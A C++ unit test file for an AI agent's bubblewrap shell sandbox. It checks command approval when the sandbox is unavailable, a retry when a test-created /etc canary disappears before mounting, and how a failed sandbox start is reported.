  EXPECT_TRUE(requires_approval("bash_execute_command", OrderedJson{{"command", "cat /etc/hostname"}}));
  // The question says why.
  const ShellVerdict verdict = judge_shell_command("cat /etc/hostname");
  EXPECT_EQ(verdict.kind, ShellVerdict::Kind::ask);
  EXPECT_NE(verdict.reason.find("sandbox for unasked commands cannot start here: "), std::string::npos)
      << verdict.reason;
  EXPECT_NE(verdict.reason.find("no-bwrap"), std::string::npos) << verdict.reason;
  const OrderedJson result = execute_bash_command({{"command", "cat /etc/hostname"}});
  EXPECT_EQ(result["success"], false);
  EXPECT_FALSE(result.contains("stdout")) << result.dump();
}

// A root-only /etc entry that goes between the walk of /etc and the mounts
// (as passwd's lock files do) makes the walls fail before the program
// starts; they are planned again and the program runs once.
TEST_F(ShellSandbox, AnEtcEntryGoneBeforeTheMountsIsPlannedAgain) {
  if (::getuid() != 0) GTEST_SKIP() << "only a root worker hides /etc entries not everyone may read";
  const EtcCanary canary("morvane-walls-gone-");
  const fs::path& made = canary.path;
  // The first start that hides the entry removes it just before bubblewrap
  // mounts (the walls' file size bound leaves the marker a folder).
  const fs::path fake = dir_.path() / "bwrap";
  const fs::path gone = dir_.path() / "gone";
  std::ofstream(fake) << "#!/bin/sh\ncase \"$*\" in *" << made.string() << "*/usr/bin/cat*) if mkdir "
                      << gone.string() << " 2>/dev/null; then rm -f " << made.string() << "; fi;; esac\nexec "
                      << system_program("bwrap").value() << " \"$@\"\n";
  fs::permissions(fake, fs::perms::owner_all);
  morvane::testing::ScopedEnv wrapped("MORVANE_TEST_BWRAP", fake.string());
  const OrderedJson result =
      run_walled({"/usr/bin/cat", made.string()}, std::chrono::seconds(10), work(), "cat " + made.string());
  EXPECT_TRUE(fs::exists(gone)) << result.dump();
  EXPECT_TRUE(result.contains("exit_code")) << result.dump();
  EXPECT_NE(result.value("stderr", "").find("No such file"), std::string::npos) << result.dump();
  EXPECT_EQ(result.dump().find("Can't create file"), std::string::npos) << result.dump();
}

// Walls that fail to start (bubblewrap's own exit status 1, as when a
// namespace cannot be made) are told as the walls' failure, never as the
// program's "exit 1" (which for grep would read "no match").
TEST_F(ShellSandbox, WallsThatFailToStartAreToldAsSuch) {
  const fs::path fake = dir_.path() / "bwrap";
  std::ofstream(fake) << "#!/bin/sh\necho 'bwrap: Creating new namespace failed: No space left on device' >&2\nexit 1\n";
  fs::permissions(fake, fs::perms::owner_all);
  morvane::testing::ScopedEnv failing("MORVANE_TEST_BWRAP", fake.string());
  const OrderedJson result =
      run_walled({system_program("grep").value(), "x", "/etc/hostname"}, std::chrono::seconds(10), work(), "grep x /etc/hostname");
  EXPECT_EQ(result["success"], false);
  EXPECT_FALSE(result.contains("exit_code")) << result.dump();
  EXPECT_NE(result.value("error", "").find("The walls around the command could not start"), std::string::npos)
      << result.dump();
  EXPECT_NE(result.value("error", "").find("Creating new namespace failed"), std::string::npos) << result.dump();
}

}  // namespace
}  // namespace shell_sandbox_test
}  // namespace morvane::worker::tools
